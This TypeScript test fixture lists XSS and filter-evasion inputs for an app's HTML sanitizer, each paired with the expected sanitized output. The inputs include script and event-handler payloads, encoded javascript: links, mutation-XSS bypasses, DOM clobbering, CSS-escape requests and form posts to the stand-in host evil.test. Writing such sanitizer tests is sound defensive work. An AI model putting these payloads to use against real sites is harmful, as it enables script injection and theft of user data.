// Markup the information page must survive, each with what the sanitizer is to make of it. Written for
// this app from the public XSS and filter-evasion references (the OWASP filter evasion cheat sheet,
// PortSwigger's XSS cheat sheet, published mutation-XSS bypasses of HTML sanitizers), and from what was
// seen to act on the app: DOM clobbering of the crash reporter's global, CSS escapes past a style filter,
// media that loads by itself, and overlays over the tab bar. A script that slipped through sets
// `window.__xss`; a request it makes goes to evil.test.

export const EVIL = "https://evil.test";

/**
 * The three strings of a case once a row has been unpacked. The expected output is markup as a
 * browser writes it back, not as the input spells it: tag names in lower case, double quotes
 * around attribute values, and a closing angle bracket in text as an entity. So start='3' in the
 * input is expected as start="3". An empty string is a result in its own right, meaning that
 * nothing may remain, and not a case that lacks an expectation. A new case has to be written in
 * this form, down to the order of its attributes.
 */
export interface AttackCase {
  /** What the case tries. */
  readonly name: string;
  /**
   * Raw markup, often broken on purpose, so tidying a string changes what is tried. In the OWASP
   * quotes case the img tag ends at its first closing bracket, the script then stands as an
   * element of its own and is dropped, and the leftover quote and bracket stay as text.
   * Backslashes of CSS escapes are doubled because these are JavaScript literals: u\\72 l( here
   * reaches the browser as u\72 l(, where the space ends the escape and CSS reads url(. Values
   * such as 'script' and 'mxss4' differ between cases, so what is found in window.__xss tells
   * which payload ran.
   */
  readonly html: string;
  /** The sanitizer's output, exactly. */
  readonly out: string;
}

/**
 * Expected at the end of a link that keeps its href, after href and title and in exactly this
 * order, because the output is plain text. A link whose href is refused, such as a javascript:,
 * data: or relative one, is expected as a bare anchor with its text and without these attributes.
 * noopener leaves the opened page without window.opener, and noreferrer withholds the Referer
 * header. The full-screen link case keeps its foreign address and loses only its style, since
 * following a link takes a tap.
 */
const LINK = 'target="_blank" rel="noopener noreferrer"';

/**
 * Each row is name, input, output; all three are strings, so the compiler cannot notice a swap.
 * Results follow a few patterns: form, button, details, dialog and body lose the tag but keep
 * their text; script, style, svg and math go with their content; an img whose source is refused
 * stays as an empty tag. The noscript case depends on the parser: with scripting off the content
 * is markup and the image is only text in a title attribute, which leaves one empty paragraph.
 * With scripting on, the noscript would end early and the image would become an element.
 */
const rows: [string, string, string][] = [
  // What the page needs stays.
  [
    "headings, paragraphs and lists",
    "<h2>ތޮލްމެރާ</h2><p>text <b>bold</b> <em>em</em></p><ul><li>one</li></ul><ol start='3'><li>three</li></ol>",
    '<h2>ތޮލްމެރާ</h2><p>text <b>bold</b> <em>em</em></p><ul><li>one</li></ul><ol start="3"><li>three</li></ol>',
  ],
  [
    "a link opens outside the app",
    "<a href='https://example.org/page' title='t'>link</a>",
    `<a href="https://example.org/page" title="t" ${LINK}>link</a>`,
  ],
  [
    "a link's own target and opener are replaced",
    "<a href='https://example.org/' target='_self' rel='opener'>self</a>",
    `<a href="https://example.org/" ${LINK}>self</a>`,
  ],
  ["mail and phone links", "<a href='mailto:a@b.mv'>m</a>", `<a href="mailto:a@b.mv" ${LINK}>m</a>`],
  [
    "a picture keeps its address, text and size",
    "<img src='https://example.org/p.png' alt='p' width='20' height='10'>",
    '<img src="https://example.org/p.png" alt="p" width="20" height="10">',
  ],
  [
    "direction and language of a paragraph",
    "<p dir='ltr' lang='en'>English</p>",
    '<p dir="ltr" lang="en">English</p>',
  ],
  [
    "a table, without sizes of its own",
    "<table width='9999'><tbody><tr><td colspan='2' height='9999'>c</td></tr></tbody></table>",
    '<table><tbody><tr><td colspan="2">c</td></tr></tbody></table>',
  ],
  [
    "classes of the page's own namespace stay, the app's go",
    "<p class='svc-note global-loading-spinner tab-bar'>n</p>",
    '<p class="svc-note">n</p>',
  ],

  // Scripts and event handlers (OWASP, PortSwigger).
  ["a script element", "<script>window.__xss='script'</script>", ""],
  ["an image's error handler", "<img src='x:nope' onerror=\"window.__xss='onerror'\">", "<img>"],
  ["upper-case javascript: picture (OWASP)", "<IMG SRC=JaVaScRiPt:window.__xss='img'>", "<img>"],
  [
    "quotes that break out of a malformed tag (OWASP)",
    '<IMG """><SCRIPT>window.__xss=\'quotes\'</SCRIPT>">',
    '<img>"&gt;',
  ],
  ["the body's load handler", "<body onload=\"window.__xss='body'\">b</body>", "b"],
  ["a details toggle handler", "<details open ontoggle=\"window.__xss='toggle'\">x</details>", "x"],
  ["an autofocus handler", "<p tabindex=1 autofocus onfocus=\"window.__xss='focus'\">f</p>", "<p>f</p>"],
  ["a javascript: link", "<a href='javascript:window.__xss=1'>js</a>", "<a>js</a>"],
  ["a javascript: link with case and a leading space", "<a href=' JaVaScRiPt:alert(1)'>js</a>", "<a>js</a>"],
  [
    "a javascript: link with an entity-encoded letter",
    "<a href='&#106;avascript:alert(1)'>js</a>",
    "<a>js</a>",
  ],
  ["a javascript: link split by a tab entity", "<a href='jav&#x09;ascript:alert(1)'>js</a>", "<a>js</a>"],
  ["a javascript: link with an encoded colon", "<a href='javascript&colon;alert(1)'>js</a>", "<a>js</a>"],
  ["a data: link", "<a href='data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;'>data</a>", "<a>data</a>"],
  ["a relative link", "<a href='/settings'>rel</a>", "<a>rel</a>"],
  [
    "a frame with a document of its own",
    "<iframe srcdoc=\"<script>parent.__xss='srcdoc'</script>\"></iframe>",
    "",
  ],
  ["object and embed", `<object data='${EVIL}/o'></object><embed src='${EVIL}/e'>`, ""],
  [
    "a form posting elsewhere",
    `<form action='${EVIL}/steal'><input name='a' value='b'><button>go</button></form>`,
    "go",
  ],
  ["a form action on a button", `<button formaction='${EVIL}/fa'>b</button>`, "b"],
  ["a base address for every relative one", `<base href='${EVIL}/'>`, ""],
  ["a refresh to another page", `<meta http-equiv='refresh' content='0;url=${EVIL}/refresh'>`, ""],
  ["a template's inert content", "<template><img src=x onerror=\"window.__xss='template'\"></template>", ""],

  // SVG and MathML: dropped whole, with their content.
  ["an SVG script", "<svg><script>window.__xss='svg'</script></svg>", ""],
  ["an SVG load handler", "<svg onload=\"window.__xss='svgload'\"><circle r='5'/></svg>", ""],
  ["an SVG javascript: link", "<svg><a xlink:href='javascript:alert(1)'><text>x</text></a></svg>", ""],
  [
    "an SVG animation that sets a link",
    "<svg><a><animate attributeName='href' values='javascript:alert(1)'/><text>y</text></a></svg>",
    "",
  ],
  [
    "a MathML javascript: action",
    "<math><maction actiontype='statusline' xlink:href='javascript:alert(2)'>CLICK</maction></math>",
    "",
  ],

  // Mutation XSS: markup that parses differently when serialised and parsed again.
  [
    "math, table and mglyph around a style (mXSS)",
    "<math><mtext><table><mglyph><style><img src=x onerror=\"window.__xss='mxss1'\"></style></mglyph></table></mtext></math>",
    "",
  ],
  [
    "an SVG style broken out of by a paragraph end (mXSS)",
    "<svg></p><style><a id=\"</style><img src=1 onerror=window.__xss='mxss2'>\">",
    '<p></p><img>"&gt;',
  ],
  [
    "nested forms around math and mglyph (mXSS)",
    "<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__xss='mxss3'>",
    "",
  ],
  [
    "a noscript title that closes the noscript (mXSS)",
    "<noscript><p title=\"</noscript><img src=x onerror=window.__xss='mxss4'>\"></noscript>",
    "<p></p>",
  ],
  [
    "a textarea in math and svg hiding a closing tag (mXSS)",
    "<math><mi><mglyph><svg><mtext><textarea><path id=\"</textarea><img onerror=window.__xss='mxss5' src=1>\">",
    "",
  ],
  [
    "a comment closed early inside a title",
    "<title><!--</title><img src=x onerror=window.__xss='mxss6'>-->",
    "<img>--&gt;",
  ],

  // DOM clobbering: ids and names become globals of the window.
  [
    "two anchors clobber the crash reporter's global",
    "<a id='__SENTRY__'></a><a id='__SENTRY__' name='version'>v</a>",
    "<a></a><a>v</a>",
  ],
  [
    "a picture named after a document property",
    "<img name='getElementById' src='https://example.org/p.png'>",
    '<img src="https://example.org/p.png">',
  ],
  ["a form clobbering its own attributes", "<form id='f'><input name='attributes'></form>", ""],
  ["an id a heading link would use", "<h3 id='top'>h</h3>", "<h3>h</h3>"],

  // Requests with no tap: CSS and media.
  [
    "a style attribute with a plain url()",
    `<div style="background:url('${EVIL}/bg.png')">css</div>`,
    "<div>css</div>",
  ],
  ["url( with an escaped r", `<div style="background:u\\72 l(${EVIL}/esc1)">c</div>`, "<div>c</div>"],
  ["url( with an escaped u", `<div style="background:\\75rl(${EVIL}/esc2)">c</div>`, "<div>c</div>"],
  [
    "url( with an escaped plain letter",
    `<div style="background:u\\rl(${EVIL}/esc3)">c</div>`,
    "<div>c</div>",
  ],
  [
    "url( with a six-digit escape",
    `<div style="background:u\\000072l(${EVIL}/esc4)">c</div>`,
    "<div>c</div>",
  ],
  [
    "image-set with an escape",
    `<div style="background-image:im\\61ge-set('${EVIL}/set' 1x)">c</div>`,
    "<div>c</div>",
  ],
  ["a mask image", `<div style="mask-image:url(${EVIL}/mask.png)">c</div>`, "<div>c</div>"],
  ["a cursor picture", `<div style="cursor:url(${EVIL}/cur.png),auto">c</div>`, "<div>c</div>"],
  [
    "a list marker picture",
    `<ul style="list-style-image:url(${EVIL}/li.png)"><li>l</li></ul>`,
    "<ul><li>l</li></ul>",
  ],
  ["a style sheet import", `<style>@import '${EVIL}/import.css';</style>`, ""],
  ["a style sheet with a font", `<style>@font-face{font-family:x;src:url(${EVIL}/f.woff)}</style>`, ""],
  ["a linked style sheet", `<link rel='stylesheet' href='${EVIL}/sheet.css'>`, ""],
  ["a prefetch", `<link rel='prefetch' href='${EVIL}/prefetch'>`, ""],
  ["a video with a poster", `<video src='${EVIL}/v.mp4' poster='${EVIL}/poster.png' autoplay></video>`, ""],
  ["an audio", `<audio src='${EVIL}/a.mp3' autoplay></audio>`, ""],
  [
    "a video's source and track",
    `<video><source src='${EVIL}/s.mp4'><track src='${EVIL}/t.vtt'></video>`,
    "",
  ],
  [
    "a picture's source set",
    `<picture><source srcset='${EVIL}/p.webp'><img src='https://example.org/p.png'></picture>`,
    '<img src="https://example.org/p.png">',
  ],
  [
    "an image's source set",
    `<img src='https://example.org/p.png' srcset='${EVIL}/s.png 2x'>`,
    '<img src="https://example.org/p.png">',
  ],
  ["an image input", `<input type='image' src='${EVIL}/i.png'>`, ""],
  [
    "a table background",
    `<table background='${EVIL}/t.png'><tbody><tr><td>t</td></tr></tbody></table>`,
    "<table><tbody><tr><td>t</td></tr></tbody></table>",
  ],
  [
    "a link's ping",
    `<a href='https://example.org/' ping='${EVIL}/ping'>p</a>`,
    `<a href="https://example.org/" ${LINK}>p</a>`,
  ],
  ["a protocol-relative picture", "<img src='//evil.test/rel.png'>", "<img>"],

  // Overlays over the app.
  [
    "a fixed full-screen layer",
    "<div style='position:fixed;inset:0;z-index:2147483647;background:red'>cover</div>",
    "<div>cover</div>",
  ],
  ["the app's loading spinner", "<div class='global-loading-spinner'>spin</div>", "<div>spin</div>"],
  ["the app's dialog barrier", "<div class='code-dialog-barrier'>barrier</div>", "<div>barrier</div>"],
  [
    "a full-screen link",
    `<a href='${EVIL}/tap' style='position:fixed;top:0;left:0;width:100vw;height:100vh'>tap</a>`,
    `<a href="${EVIL}/tap" ${LINK}>tap</a>`,
  ],
  ["an open dialog in the top layer", "<dialog open>d</dialog>", "d"],
  ["a popover", "<div popover='manual' id='pop'>pop</div>", "<div>pop</div>"],
];

/**
 * Turns the tuples into named records once, when the module loads, keeping the order of the rows.
 * The first script row, for example, becomes an object whose name is "a script element" and whose
 * out is an empty string. EVIL has been filled into the template literals by then, but the
 * protocol-relative picture spells its host out by hand, so a change of EVIL has to be made in
 * that row too. The readonly types bind only the compiler: neither the array nor its objects are
 * frozen, and importers share them.
 */
export const ATTACKS: readonly AttackCase[] = rows.map(([name, html, out]) => ({ name, html, out }));
